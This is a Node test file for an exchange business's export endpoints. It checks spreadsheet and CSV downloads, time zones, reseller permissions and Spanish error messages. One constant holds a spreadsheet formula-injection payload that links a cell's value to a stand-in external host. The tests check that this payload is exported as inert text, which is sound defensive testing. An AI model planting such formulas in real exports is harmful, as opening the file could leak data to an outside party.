import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';

import { insertOrder, newTrackingToken } from '../src/db/orders';
import { testApp, type TestApp } from './support/app';
import { call } from './support/http';

// 09:00 on 15 January 2030 in São Paulo (UTC−3), the business's zone.
const NOW = '2030-01-15T12:00:00.000Z';
const HOSTILE = '=HYPERLINK("http://x.example/?"&A1,"ver")';

async function download(t: TestApp, url: string, token: string) {
  const res = await call(t, 'GET', url, { token });
  return { status: res.status, headers: res.headers, raw: res.raw, json: () => res.body };
}

/** A downloaded spreadsheet read back with the library that wrote it. */
async function readBook(raw: Buffer): Promise<ExcelJS.Workbook> {
  const book = new ExcelJS.Workbook();
  // exceljs declares its own Buffer type, which Node's no longer matches; it reads Node's bytes.
  await book.xlsx.load(raw as unknown as Parameters<ExcelJS.Xlsx['load']>[0]);
  return book;
}

describe('exports of requests and activity', () => {
  let t: TestApp;
  let owner: string;
  let reseller: { id: number; token: string };
  let other: { id: number; token: string };

  before(async () => {
    t = await testApp({ now: () => new Date(NOW) });
    owner = await t.ownerToken();
    reseller = await t.createUser('operator');
    other = await t.createUser('operator');
    let n = 0;
    const order = (at: string, first_name: string, extra: { created_by?: number; status?: 'Finalizado'; gain?: string | null } = {}) =>
      insertOrder(
        t.db,
        {
          code: `KV-E${String(++n).padStart(5, '0')}`, first_name, last_name: 'Pérez', whatsapp: '+591 7123 4567',
          from_currency: 'BRL', to_currency: 'BOB', amount_from: '1000.5', amount_to: '1358.68', rate: '1.358',
          market_rate: '1.4', estimated_gain: extra.gain === undefined ? '42.02' : extra.gain, bank: 'Banco Unión', city: 'La Paz',
          payment_method: 'PIX', notes: 'línea 1\nlínea 2, "citada"', status: extra.status ?? 'Pendiente', link_token: null,
          link_owner_id: null, created_by: extra.created_by ?? null, whatsapp_destination: '', tracking_token: newTrackingToken(),
          created_at: at, updated_at: at,
        },
      );
    // 23:30 on the 14th in São Paulo.
    await order('2030-01-15T02:30:00.000Z', HOSTILE, { created_by: reseller.id });
    await order('2030-01-10T15:00:00.000Z', 'José', { created_by: other.id, status: 'Finalizado', gain: null });
    // Before the seven days.
    await order('2030-01-01T15:00:00.000Z', 'Antigua');
  });
  after(async () => {
    await t.close();
  });

  it('writes the spreadsheet with a frozen header, dates as dates, amounts as numbers and a hostile name as text', async () => {
    const res = await download(t, '/api/orders/export?period=7d&format=xlsx', owner);
    assert.equal(res.status, 200);
    assert.equal(res.headers['content-type'], 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');
    assert.equal(res.headers['content-disposition'], 'attachment; filename="solicitudes-2030-01-09-a-2030-01-15.xlsx"');
    const book = await readBook(res.raw);
    const sheet = book.getWorksheet('Solicitudes')!;
    assert.deepEqual([sheet.views[0].state, (sheet.views[0] as { ySplit?: number }).ySplit], ['frozen', 1]);
    const header = (sheet.getRow(1).values as unknown[]).slice(1);
    assert.deepEqual(header.slice(0, 12), [
      'Código', 'Fecha', 'Estado', 'Nombre', 'Apellido', 'WhatsApp', 'Moneda origen', 'Monto enviado', 'Moneda destino',
      'Monto recibido', 'Tasa', 'Ganancia estimada (moneda destino)',
    ]);
    assert.equal(sheet.actualRowCount, 3);
    // Newest first: the hostile name's request, then José's.
    const first = sheet.getRow(2);
    assert.equal(first.getCell(4).type, ExcelJS.ValueType.String);
    assert.equal(first.getCell(4).value, HOSTILE);
    assert.equal(first.getCell(4).formula, undefined);
    // The business's wall clock, 23:30 on the 14th, as a date.
    assert.equal(first.getCell(2).type, ExcelJS.ValueType.Date);
    assert.equal((first.getCell(2).value as Date).toISOString(), '2030-01-14T23:30:00.000Z');
    assert.equal(first.getCell(7).value, 'BRL');
    assert.equal(first.getCell(8).type, ExcelJS.ValueType.Number);
    assert.equal(first.getCell(8).value, 1000.5);
    assert.equal(first.getCell(12).value, 42.02);
    // A missing gain is an empty cell, not a zero.
    assert.equal(sheet.getRow(3).getCell(4).value, 'José');
    assert.equal(sheet.getRow(3).getCell(12).value, null);
  });

  it('writes CSV in UTF-8 with a byte-order mark, formula starts behind an apostrophe, line breaks quoted', async () => {
    const res = await download(t, '/api/orders/export?period=7d&format=csv', owner);
    assert.equal(res.status, 200);
    assert.equal(res.headers['content-type'], 'text/csv; charset=utf-8');
    assert.deepEqual([...res.raw.subarray(0, 3)], [0xef, 0xbb, 0xbf]);
    const rows: string[][] = parse(res.raw, { bom: true });
    assert.equal(rows.length, 3);
    assert.equal(rows[0][0], 'Código');
    const [hostile, jose] = [rows[1], rows[2]];
    assert.equal(hostile[3], `'${HOSTILE}`);
    // Numbers start with +, so the WhatsApp number is guarded too; amounts are plain numbers.
    assert.equal(hostile[5], "'+591 7123 4567");
    assert.deepEqual([hostile[1], hostile[6], hostile[7], hostile[11]], ['2030-01-14 23:30', 'BRL', '1000.5', '42.02']);
    assert.equal(hostile[15], 'línea 1\nlínea 2, "citada"');
    assert.deepEqual([jose[3], jose[2], jose[11]], ['José', 'Finalizado', '']);
  });

  it("gives a reseller their own requests only and refuses another's in Spanish", async () => {
    const own = parse((await download(t, '/api/orders/export?period=7d&format=csv', reseller.token)).raw, { bom: true }) as string[][];
    assert.deepEqual(own.slice(1).map((r) => r[0]), ['KV-E00001']);
    const named = await download(t, `/api/orders/export?period=7d&format=csv&reseller=${reseller.id}`, reseller.token);
    assert.equal(named.status, 200);
    const refused = await download(t, `/api/orders/export?period=7d&format=csv&reseller=${other.id}`, reseller.token);
    assert.equal(refused.status, 403);
    assert.equal(refused.json().detail, 'Solo puedes exportar tus propias solicitudes');
    // The owner may name one reseller.
    const byOwner = parse((await download(t, `/api/orders/export?period=30d&format=csv&reseller=${other.id}`, owner)).raw, { bom: true }) as string[][];
    assert.deepEqual(byOwner.slice(1).map((r) => r[0]), ['KV-E00002']);
  });

  it('refuses an unknown format or period in Spanish', async () => {
    for (const [query, msg] of [
      ['period=7d&format=pdf', 'El campo «Formato» debe ser "xlsx" o "csv"'],
      ['period=1y&format=csv', 'El campo «Período» debe ser "7d" o "30d" o "90d" o "12m"'],
      ['format=csv', 'Falta el campo «Período»'],
    ]) {
      const res = await call(t, 'GET', `/api/orders/export?${query}`, { token: owner });
      assert.equal(res.status, 422, query);
      assert.equal(res.body.detail[0].msg, msg);
    }
  });

  it('exports the activity log of a period, and only the header row when the period is empty', async () => {
    const res = await download(t, '/api/activity/export?period=7d&format=csv', owner);
    const rows = parse(res.raw, { bom: true }) as string[][];
    assert.deepEqual(rows[0], ['Fecha', 'Acción', 'Código', 'Usuario', 'Detalle']);
    // The accounts created above, each logged at NOW: 09:00 in São Paulo.
    assert.ok(rows.length >= 3);
    assert.ok(rows.slice(1).every((r) => r[0] === '2030-01-15 09:00'));

    const later = await testApp({ sharedWith: t, now: () => new Date('2031-06-01T12:00:00.000Z') });
    try {
      const token = await later.ownerToken();
      // Signing in writes a log line now; a week a year later holds no request.
      const empty = parse((await download(later, '/api/orders/export?period=7d&format=csv', token)).raw, { bom: true }) as string[][];
      assert.equal(empty.length, 1);
      const book = await readBook((await download(later, '/api/orders/export?period=7d&format=xlsx', token)).raw);
      assert.equal(book.getWorksheet('Solicitudes')!.actualRowCount, 1);
    } finally {
      await later.close();
    }
  });
});

describe('an export of many requests', () => {
  it('walks every request once across pages, ties of the same instant included', async () => {
    const t = await testApp({ now: () => new Date(NOW) });
    try {
      const rows = Array.from({ length: 2600 }, (_, i) => {
        // Five requests share each instant, so pages end inside a tie.
        const at = new Date(Date.parse('2030-01-14T12:00:00.000Z') + Math.floor(i / 5) * 1000).toISOString();
        return {
          code: `KV-M${String(i).padStart(5, '0')}`, first_name: 'A', last_name: 'B', whatsapp: '1', from_currency: 'BRL',
          to_currency: 'BOB', amount_from: '1', amount_to: '1', rate: '1', market_rate: null, estimated_gain: null, bank: 'x',
          city: 'x', payment_method: 'PIX', notes: '', status: 'Pendiente' as const, link_token: null, link_owner_id: null,
          created_by: null, whatsapp_destination: '', tracking_token: newTrackingToken(), created_at: at, updated_at: at,
        };
      });
      for (let i = 0; i < rows.length; i += 500) await t.db.insertInto('orders').values(rows.slice(i, i + 500)).execute();
      const res = await download(t, '/api/orders/export?period=7d&format=csv', await t.ownerToken());
      const codes = (parse(res.raw, { bom: true }) as string[][]).slice(1).map((r) => r[0]);
      assert.equal(codes.length, 2600);
      assert.equal(new Set(codes).size, 2600);
      assert.equal(codes[0], 'KV-M02599');
    } finally {
      await t.close();
    }
  });
});
